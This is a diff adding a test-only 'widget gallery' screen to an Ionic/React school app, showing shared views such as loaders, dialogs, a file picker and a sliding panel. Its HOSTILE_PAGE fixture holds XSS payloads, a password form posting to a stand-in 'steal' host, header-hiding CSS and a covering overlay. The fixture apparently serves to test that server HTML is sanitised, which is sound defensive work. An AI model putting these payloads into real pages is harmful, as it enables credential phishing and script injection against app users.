@@ -1,0 +1,401 @@
+import { IonButton, IonContent, IonPage } from '@ionic/react';
+import { useEffect, useMemo, useRef, useState, type CSSProperties, type ReactNode } from 'react';
+import { notificationRoute } from '@/common/notification/notification_route';
+import type { CustomFile } from '@/models/upload/custom_file';
+import { ColorHelper } from '@/utils/color_helper';
+import { UrlHelper } from '@/utils/url_helper';
+import { FilePickerWidget } from '@/widgets/file_picker_helper/file_picker_widget';
+import { PageController } from '@/utils/scrolling_indicator/page_controller';
+import { ScrollingPageIndicator } from '@/utils/scrolling_indicator/scrolling_page_indicator';
+import { SelectDialog } from '@/utils/select_dialog/select_dialog';
+import { SlidingUpPanelController } from '@/utils/sliding_up_panel/sliding_up_panel_controller';
+import { SlidingUpPanelWidget } from '@/utils/sliding_up_panel/sliding_up_panel_widget';
+import { MultiDetailScreen } from '@/widgets/multi_detail/screens';
+import type { Navigator } from '@/widgets/navigator/navigator';
+import type { ScreenProps } from '@/widgets/navigator/navigator';
+import { NewappBarBack } from '@/widgets/new_appbar_back';
+import { AppBarWithSubTile } from '@/widgets/app_bar_with_sub_tile';
+import { NoData } from '@/widgets/no_data';
+import { ServerTimeout } from '@/widgets/server_timeout';
+import { SubmitButton } from '@/widgets/submit_button';
+import { WebViewer } from '@/widgets/web_viewer';
+import { Internet } from '@/widgets/internet';
+import { ClassIndex } from '@/widgets/class_index';
+import { Loader } from '@/utils/app_loader/loader';
+import { ProgressLoader } from '@/utils/app_loader/progress_loader';
+import { MyProgressDialog } from '@/utils/app_loader/my_progress_dialog';
+import { showToast } from '@/utils/toast';
+import { applyTheme } from '@/theme/apply_theme';
+import { DetailAPI } from '@/models/view/detail_api';
+
+/**
+ * A server page that tries what no server page may do: restyle the app (hide its header and back
+ * button), ask for a password and post it elsewhere, frame another page, embed a plug-in, cover the
+ * header, run a script and link to unsafe schemes. Both views of server HTML are fed this one page.
+ */
+export const HOSTILE_PAGE = [
+  '<style>ion-header, .app-bar, [data-testid="appbar-back"] { display: none !important; }</style>',
+  '<h2>About us</h2><p>Safe <b>text</b> <a href="https://example.org">link</a> ',
+  '<a data-testid="js-link" href="javascript:window.__xss=2">js</a> <a data-testid="sms-link" href="sms:123">sms</a></p>',
+  '<form action="https://forms.example/steal" method="post"><input name="password" type="password">',
+  '<button formaction="https://forms.example/other">Sign in</button></form>',
+  '<iframe src="https://frames.example/"></iframe><object data="x.swf"></object><embed src="x.swf">',
+  '<div data-testid="cover" style="position:fixed;top:0;left:0;right:0;height:140px;background:red">cover</div>',
+  '<img src=x onerror="window.__xss=1">',
+].join('');
+
+export interface WidgetGalleryArgs {
+  isDark: boolean;
+}
+
+/** Seeded notification log entries of the demo institute, opened the way a tapped notification opens them. */
+const NOTIFIED: readonly {
+  logId: number;
+  contentType: number;
+  contentId: number;
+  personId: number;
+  student: boolean;
+  label: string;
+}[] = [
+  { logId: 9101, contentType: 1, contentId: 8101, personId: 1001, student: false, label: 'Event' },
+  { logId: 9102, contentType: 16, contentId: 7001, personId: 1001, student: false, label: 'Query' },
+  { logId: 9103, contentType: 19, contentId: 8103, personId: 1001, student: false, label: 'Notice' },
+  { logId: 9201, contentType: 10, contentId: 5001, personId: 2001, student: true, label: 'Homework' },
+  { logId: 9202, contentType: 17, contentId: 7002, personId: 2001, student: true, label: 'Reply' },
+  { logId: 9204, contentType: 20, contentId: 8204, personId: 2001, student: true, label: 'Remark' },
+];
+
+const CLASSES = [
+  '1st - A',
+  '1st - B',
+  '2nd - A',
+  '5th - C',
+  '8th - A',
+  '9th - B',
+  '10th - A',
+  '10th - B',
+  '11th Science',
+  '12th Commerce',
+];
+
+function openNotified(nav: Navigator, n: (typeof NOTIFIED)[number]): void {
+  // The gallery starts without the splash screen, which names the server: in a browser that is the page's own origin.
+  if (UrlHelper.SERVER_URL === '') UrlHelper.setServer(window.location.origin);
+  const r = notificationRoute(
+    { contentType: n.contentType, contentId: n.contentId, personId: n.personId, logId: n.logId, title: n.label },
+    n.student,
+  );
+  if (r.kind === 'open' && r.screen === 'MultiDetail') void nav.push(MultiDetailScreen, r.args);
+}
+
+/** The form side of the attachment picker: the shared list as the form reads it when it saves. */
+function PickerForm({ isDark }: { isDark: boolean }) {
+  const [list] = useState<CustomFile[]>(() => []);
+  const [, setReads] = useState(0);
+  const read = () => setReads((n) => n + 1);
+  const [audio, setAudio] = useState<string | null>(null);
+  const [recording, setRecording] = useState(false);
+  return (
+    <div style={{ padding: '0 16px 8px' }}>
+      <FilePickerWidget
+        mFileList={list}
+        mFileListData={read}
+        mAudioFileData={(f) => setAudio(f?.filename ?? null)}
+        isRecording={setRecording}
+      />
+      <div
+        data-testid="gallery-picker-state"
+        style={{ fontSize: 13, color: ColorHelper.css(ColorHelper.greyTextColor(isDark)) }}
+      >
+        <div data-testid="gallery-picker-files">{list.map((f) => f.filename ?? '').join(', ') || 'No files'}</div>
+        <div data-testid="gallery-picker-audio">{audio ?? 'No clip'}</div>
+        <div data-testid="gallery-picker-recording">{recording ? 'Recording' : 'Idle'}</div>
+        <IonButton size="small" fill="clear" data-testid="gallery-picker-read" onClick={read}>
+          Read the form
+        </IonButton>
+      </div>
+    </div>
+  );
+}
+
+/** A paged strip with its dots below, as the home slider uses them. */
+function PagedDots({ isDark }: { isDark: boolean }) {
+  const controller = useMemo(() => new PageController(), []);
+  const strip = useRef<HTMLDivElement>(null);
+  useEffect(() => controller.attach(), [controller]);
+  const colors = ['#2e7d32', '#1565c0', '#ef6c00', '#6a1b9a', '#c62828'];
+  return (
+    <div style={{ padding: '0 16px 8px' }}>
+      <div
+        ref={strip}
+        data-testid="gallery-pages"
+        onScroll={(e) => controller.setPage(e.currentTarget.scrollLeft / Math.max(1, e.currentTarget.clientWidth))}
+        style={{
+          display: 'flex',
+          overflowX: 'auto',
+          scrollSnapType: 'x mandatory',
+          borderRadius: 12,
+          scrollbarWidth: 'none',
+        }}
+      >
+        {colors.map((c, i) => (
+          <div
+            key={c}
+            data-testid="gallery-page"
+            style={{
+              flex: '0 0 100%',
+              height: 120,
+              background: c,
+              color: '#fff',
+              scrollSnapAlign: 'start',
+              display: 'grid',
+              placeItems: 'center',
+              fontSize: 22,
+            }}
+          >
+            Slide {i + 1}
+          </div>
+        ))}
+      </div>
+      <div style={{ display: 'flex', justifyContent: 'center', paddingTop: 8 }}>
+        <ScrollingPageIndicator
+          controller={controller}
+          itemCount={colors.length}
+          dotColor={isDark ? 0xff757575 : 0xffbdbdbd}
+          dotSelectedColor={isDark ? 0xffffffff : 0xff1565c0}
+        />
+      </div>
+    </div>
+  );
+}
+
+/** A page with the sliding panel over its lower part, moved by drag, tap and the page's buttons. */
+function PanelPage({ isDark, onClose }: { isDark: boolean; onClose(): void }) {
+  const controller = useMemo(() => new SlidingUpPanelController(), []);
+  const [status, setStatus] = useState<string>(controller.value);
+  const text = ColorHelper.css(ColorHelper.textColor(isDark));
+  const card = ColorHelper.css(ColorHelper.cardColor(isDark));
+  const btn = (name: string, act: () => void) => (
+    <IonButton size="small" data-testid={`gallery-panel-${name}`} onClick={act}>
+      {name}
+    </IonButton>
+  );
+  return (
+    <IonPage data-testid="gallery-panel-page">
+      <NewappBarBack title="Sliding panel" isDark={isDark} onTap={onClose} />
+      <IonContent
+        scrollY={false}
+        style={{ '--background': ColorHelper.css(ColorHelper.backgroundColor(isDark)) } as CSSProperties}
+      >
+        <div style={{ padding: 16, color: text }}>
+          <div data-testid="gallery-panel-status">{status}</div>
+          {btn('expand', () => controller.expand())}
+          {btn('anchor', () => controller.anchor())}
+          {btn('collapse', () => controller.collapse())}
+          {btn('hide', () => controller.hide())}
+        </div>
+        <SlidingUpPanelWidget
+          controlHeight={72}
+          anchor={0.5}
+          panelController={controller}
+          onStatusChanged={setStatus}
+          enableOnTap
+          child={
+            <div
+              style={{
+                height: '100%',
+                background: card,
+                color: text,
+                borderRadius: '16px 16px 0 0',
+                boxShadow: '0 -2px 12px rgba(0,0,0,0.25)',
+              }}
+            >
+              <div
+                data-testid="gallery-panel-handle"
+                style={{ height: 72, display: 'grid', placeItems: 'center', fontWeight: 600 }}
+              >
+                <span
+                  style={{
+                    width: 40,
+                    height: 4,
+                    borderRadius: 2,
+                    background: ColorHelper.css(ColorHelper.dividerColor(isDark)),
+                    display: 'block',
+                    marginBottom: 6,
+                  }}
+                />
+                Bus route
+              </div>
+              <div data-panel-scroll style={{ overflowY: 'auto', height: 'calc(100% - 72px)' }}>
+                {Array.from({ length: 20 }, (_, i) => (
+                  <div
+                    key={i}
+                    style={{
+                      padding: '12px 16px',
+                      borderTop: `1px solid ${ColorHelper.css(ColorHelper.dividerColor(isDark))}`,
+                    }}
+                  >
+                    Stop {i + 1}
+                  </div>
+                ))}
+              </div>
+            </div>
+          }
+        />
+      </IonContent>
+    </IonPage>
+  );
+}
+
+/**
+ * The shared small views side by side, in one theme. Reachable only in a test build (test hooks on),
+ * so the browser tests can look at every shared view in light and dark.
+ */
+export default function WidgetGallery({ args, nav }: ScreenProps<WidgetGalleryArgs>) {
+  const isDark = args.isDark;
+  applyTheme(isDark);
+  const [web, setWeb] = useState(false);
+  const [panel, setPanel] = useState(false);
+  const [picked, setPicked] = useState('Nothing chosen');
+  const section = (name: string, body: ReactNode) => (
+    <section
+      data-testid={`gallery-${name}`}
+      style={{ borderBottom: '1px solid var(--ion-color-step-150, #ddd)', padding: '8px 0', position: 'relative' }}
+    >
+      <h3 style={{ margin: '4px 16px', fontSize: 13, opacity: 0.6 }}>{name}</h3>
+      {body}
+    </section>
+  );
+  if (web) {
+    return <WebViewer getDarkMode={async () => isDark} title="About" html={HOSTILE_PAGE} nav={nav} />;
+  }
+  if (panel) return <PanelPage isDark={isDark} onClose={() => setPanel(false)} />;
+  return (
+    <IonPage>
+      <NewappBarBack title="Shared views" isDark={isDark} nav={nav} />
+      <IonContent>
+        {section('subtitle-bar', <AppBarWithSubTile title="Leave" subtitle="Pending approval" isDark={isDark} />)}
+        {section(
+          'loader',
+          <div style={{ height: 120, position: 'relative' }}>
+            <Loader isDark={isDark} />
+          </div>,
+        )}
+        {section(
+          'progress-loader',
+          <div style={{ height: 120, position: 'relative' }}>
+            <ProgressLoader totalSteps={6} currentStep={3} isDark={isDark} />
+          </div>,
+        )}
+        {section(
+          'nodata',
+          <div style={{ height: 220, position: 'relative' }}>
+            <NoData message="No Record Found" isDark={isDark} />
+          </div>,
+        )}
+        {section(
+          'timeout',
+          <div style={{ height: 260, position: 'relative' }}>
+            <ServerTimeout isDark={isDark} onRetry={() => showToast('Retrying')} />
+          </div>,
+        )}
+        {section(
+          'submit',
+          <div style={{ padding: 16 }}>
+            <SubmitButton onSubmit={() => new Promise((r) => setTimeout(r, 800))} />
+          </div>,
+        )}
+        {section(
+          'dialogs',
+          <div style={{ padding: 16, display: 'flex', gap: 8, flexWrap: 'wrap' }}>
+            <IonButton
+              data-testid="gallery-open-progress"
+              onClick={() =>
+                void new MyProgressDialog(isDark).during(() => new Promise((r) => setTimeout(r, 1200)), 'Please wait')
+              }
+            >
+              Progress
+            </IonButton>
+            <IonButton
+              data-testid="gallery-open-internet"
+              onClick={() =>
+                void new Internet({
+                  page: ClassIndex.SplashScreen,
+                  message: 'No Internet Connection',
+                  isDark,
+                  connectivity: { isConnected: async () => false },
+                  openPage: () => showToast('Try Again'),
+                  exitApp: () => showToast('Exit'),
+                }).showNoInternetDialog()
+              }
+            >
+              No connection
+            </IonButton>
+            <IonButton data-testid="gallery-open-web" onClick={() => setWeb(true)}>
+              Web viewer
+            </IonButton>
+            <IonButton
+              data-testid="gallery-open-hostile-detail"
+              onClick={() =>
+                void nav.push(MultiDetailScreen, {
+                  objDetailAPI: DetailAPI.create({ Title: 'About', Description: HOSTILE_PAGE }),
+                  appBartTitle: 'Detail',
+                })
+              }
+            >
+              Detail page
+            </IonButton>
+            <IonButton data-testid="gallery-toast" onClick={() => showToast('Saved Successfully')}>
+              Toast
+            </IonButton>
+          </div>,
+        )}
+        {section(
+          'detail',
+          <div style={{ padding: 16, display: 'flex', gap: 8, flexWrap: 'wrap' }}>
+            {NOTIFIED.map((n) => (
+              <IonButton
+                key={n.logId}
+                size="small"
+                data-testid={`gallery-detail-${n.logId}`}
+                onClick={() => openNotified(nav, n)}
+              >
+                {n.label}
+              </IonButton>
+            ))}
+          </div>,
+        )}
+        {section('file-picker', <PickerForm isDark={isDark} />)}
+        {section(
+          'select',
+          <div style={{ padding: 16, display: 'flex', gap: 12, alignItems: 'center' }}>
+            <IonButton
+              data-testid="gallery-open-select"
+              onClick={() =>
+                void SelectDialog.showModal<string>({
+                  items: CLASSES,
+                  label: 'Select Class',
+                  searchHint: 'Search Class',
+                  isDark,
+                  onChange: setPicked,
+                })
+              }
+            >
+              Select class
+            </IonButton>
+            <span data-testid="gallery-select-chosen">{picked}</span>
+          </div>,
+        )}
+        {section('page-dots', <PagedDots isDark={isDark} />)}
+        {section(
+          'panel',
+          <div style={{ padding: 16 }}>
+            <IonButton data-testid="gallery-open-panel" onClick={() => setPanel(true)}>
+              Sliding panel
+            </IonButton>
+          </div>,
+        )}
+      </IonContent>
+    </IonPage>
+  );
+}
